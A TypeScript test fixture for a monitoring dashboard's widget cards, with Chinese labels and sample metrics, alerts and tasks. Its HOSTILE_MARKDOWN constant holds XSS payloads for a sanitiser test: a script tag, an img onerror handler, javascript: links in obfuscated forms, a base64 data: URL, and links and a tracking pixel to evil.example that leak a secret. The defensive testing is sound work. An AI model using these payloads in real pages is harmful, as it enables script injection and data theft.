import type { CardWidget } from "../../widgets/cards";

/** 2026-03-07 05:30 in UTC+8: the page's clock in the browser test. */
export const NOW = Date.UTC(2026, 2, 6, 21, 30) / 1000;
const HOUR = 3600;
const iso = (secondsAgo: number) => new Date((NOW - secondsAgo) * 1000).toISOString();

function wave(n: number, step: number, level: number, swing: number, phase: number) {
  return Array.from({ length: n }, (_, i) => ({
    t: NOW - (n - 1 - i) * step,
    v: Math.round((level + swing * Math.sin(i / 5 + phase)) * 10) / 10,
  }));
}

/** Everything that must neither run nor load, in a Markdown card. */
export const HOSTILE_MARKDOWN = [
  "## 巡检报告",
  "",
  "**结论**：CDN 命中率回升，~~回源异常~~已解决。详见[工单](https://example.com/tickets/42)和脚注[^1]。",
  "",
  "- [x] 检查证书",
  "- [ ] 清理日志",
  "",
  "<script>window.__pwned = 'script'</script>",
  "",
  '<img src="x" onerror="window.__pwned = \'img\'">',
  "",
  "[脚本链接](javascript:window.__pwned='js') [大小写](JaVaScRiPt:window.__pwned='case') [实体](&#106;avascript:window.__pwned='entity')",
  "[数据](data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==) [VB](vbscript:msgbox) [协议相对](//evil.example/steal)",
  "",
  "![跟踪像素](https://evil.example/pixel.png?leak=secret)",
  "",
  "| 主机 | CPU | 内存 | 磁盘 | 入流量 | 出流量 | 连接数 | 负载 | 区域 | 备注 |",
  "|---|---|---|---|---|---|---|---|---|---|",
  "| hk-web-1 | 42% | 61% | 23% | 12.4 MB/s | 30.1 MB/s | 1,204 | 0.82 | 香港 | 主站与 API 共用一台机器 |",
  "| sh-gw-1 | 18% | 47% | 71% | 3.2 MB/s | 5.0 MB/s | 380 | 0.31 | 上海 | 网关 |",
  "",
  "[^1]: 数据来自最近一次采集。",
].join("\n");

const hourly = Array.from({ length: 24 }, (_, i) =>
  i === 23 ? { running: 2, success: 3 } : i % 5 === 0 ? { success: 4 + (i % 3), failed: 1 } : i % 7 === 3 ? {} : { success: 2 + (i % 4), queued: i % 2 },
);

const w = (
  id: string,
  type: CardWidget["type"],
  title: string,
  size: CardWidget["size"],
  config: unknown,
  data: unknown,
  extra: Partial<CardWidget> = {},
): CardWidget => ({
  id,
  projectId: "prj_skills",
  type,
  title,
  size,
  pinned: false,
  order: 0,
  config,
  data,
  updatedAt: iso(60),
  ...extra,
});

/** One card of every type, plus an unknown type and a stat that display code replaces. */
export const FIXTURE_BOARD: CardWidget[] = [
  w(
    "f_stat",
    "stat",
    "API 延迟",
    "sm",
    { unit: "ms", warnAbove: 150, critAbove: 300, invert: true, agg: "last" },
    { value: 182.4, previous: 140, at: NOW - 120, spark: wave(48, 1800, 160, 30, 0), available: 2, expected: 3 },
    { pinned: true },
  ),
  w("f_gauge", "gauge", "hk-web-1 磁盘", "sm", { unit: "%", warn: 80, crit: 90, label: "磁盘使用率" }, { value: 93 }),
  w("f_gauge_missing", "gauge", "sh-gw-1 CPU", "sm", { unit: "%" }, { value: null }),
  w(
    "f_progress",
    "progress",
    "今日构建",
    "md",
    {},
    { counts: { success: 8, failed: 2, running: 1, queued: 0, cancelled: 0, total: 11 }, expected: 20, hourly },
  ),
  w(
    "f_chart",
    "chart",
    "hk-web-1 内存",
    "lg",
    { kind: "area", unit: "MB", featured: true },
    {
      series: [
        { metric: "mem_used_mb", label: "已用", points: wave(48, 1800, 2400, 300, 0), latest: 2480, peak: 2710 },
        { metric: "mem_cache_mb", label: "缓存", points: wave(48, 1800, 900, 120, 1) },
      ],
      from: NOW - 24 * HOUR,
      to: NOW,
      range: "24h",
    },
  ),
  w(
    "f_ranking",
    "ranking",
    "热门页面",
    "md",
    { unit: "次", labelTitle: "页面", valueTitle: "访问次数", limit: 3, agg: "sum" },
    {
      rows: [
        { label: "/", detail: "首页", value: 5120, share: 48.2 },
        { label: "/docs", value: 2210, share: 20.8 },
        { label: "/pricing", value: 1630, share: 15.3 },
        { label: "/blog", value: 1100, share: 10.4 },
        { label: "/about", value: 5, share: 0.05 },
      ],
      total: 10625,
      missing: 1,
      count: 9,
      range: "24h",
    },
  ),
  w(
    "f_status",
    "status",
    "采集器状态",
    "md",
    {},
    {
      items: [
        { id: "c1", type: "http", status: "ok", label: "官网可用性", message: "200 · 182 ms", lastRun: iso(60) },
        { id: "c2", type: "ssh", status: "down", label: "hk-web-1 磁盘", message: "磁盘使用率 93%，超过 90% 危险线", lastRun: iso(300) },
        { id: "c3", type: "http", status: "unknown", label: "新加坡节点", message: "", lastRun: "" },
      ],
    },
  ),
  w(
    "f_tasks",
    "tasks",
    "最近任务",
    "md",
    {},
    {
      tasks: [
        { id: "t1", status: "running", name: "技能包构建", externalId: "build-88", progress: 64, message: "打包静态资源", updatedAt: iso(30) },
        { id: "t2", status: "failed", name: "", externalId: "sync-17", progress: 100, message: "上游超时", updatedAt: iso(3600) },
        { id: "t3", status: "success", name: "日志归档", externalId: "arch-3", progress: 100, message: "", updatedAt: iso(7200) },
      ],
    },
  ),
  w(
    "f_table",
    "table",
    "实例清单",
    "lg",
    {
      columns: [
        { key: "host", label: "主机" },
        { key: "cpu", label: "CPU %" },
        { key: "conn", label: "连接数" },
        { key: "tags", label: "标签" },
      ],
    },
    {
      rows: [
        { host: "hk-web-1", cpu: 42.3, conn: 1204, tags: { region: "hk", role: ["web", "api"] } },
        { host: "sh-gw-1", cpu: 18, conn: 380, tags: null },
        { host: "sg-edge-1", cpu: "n/a", conn: 123456 },
      ],
    },
  ),
  w(
    "f_alerts",
    "alerts",
    "告警",
    "md",
    {},
    {
      alerts: [
        { id: "a1", status: "firing", severity: "critical", title: "hk-web-1 磁盘超过 90%", message: "当前 93%", updatedAt: iso(600) },
        { id: "a2", status: "firing", severity: "warning", title: "API 延迟偏高", message: "p95 182 ms", updatedAt: iso(1800) },
        { id: "a3", status: "resolved", severity: "critical", title: "回源 5xx", message: "已恢复", updatedAt: iso(86400) },
      ],
    },
  ),
  w("f_markdown", "markdown", "巡检报告", "lg", { text: HOSTILE_MARKDOWN }, {}),
  w("f_resources", "resources", "项目架构", "xl", {}, {}),
  w("f_custom", "custom", "自定义代码", "md", { code: "function Widget({ ctx }) { return <div>{ctx.title}</div>; }", height: 120 }, {}),
  w("f_coded", "stat", "代码替换的数值卡", "sm", { unit: "ms", view: { code: "function Widget() { return null; }" } }, { value: 99 }),
  w("f_unknown", "weather" as CardWidget["type"], "未知类型", "sm", {}, {}),
  w(
    "f_wide",
    "stat",
    "固定 8 列宽",
    "sm",
    { unit: "次", view: { columns: 8, mobileColumns: 1, height: 130 } },
    { value: 123456, previous: 100000, spark: wave(24, 3600, 5000, 800, 2) },
  ),
];
